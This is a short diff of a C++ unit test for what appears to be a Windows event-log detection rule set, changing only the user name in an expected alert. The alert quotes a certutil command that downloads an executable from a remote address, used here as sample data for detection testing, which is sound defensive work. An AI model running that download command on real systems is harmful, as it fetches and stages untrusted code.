@@ -243,7 +243,7 @@ TEST(Look, RulesByEventID) {
                           {"ParentImage", "C:\\Windows\\System32\\cmd.exe"}}}),
        true,
        {"high | Past command that uses a Windows tool to run remote code | events-sysmon.jsonl | " + T +
-        " S-1-5-18: certutil.exe -urlcache -split -f http://198.51.100.7/a.exe a.exe"}},
+        " CORP\\bob: certutil.exe -urlcache -split -f http://198.51.100.7/a.exe a.exe"}},
       {"an event no rule knows", eventXML({.id = "4634", .data = {{"TargetUserName", "bob"}}}), true, {}},
   };
   for (const auto& c : cases) {
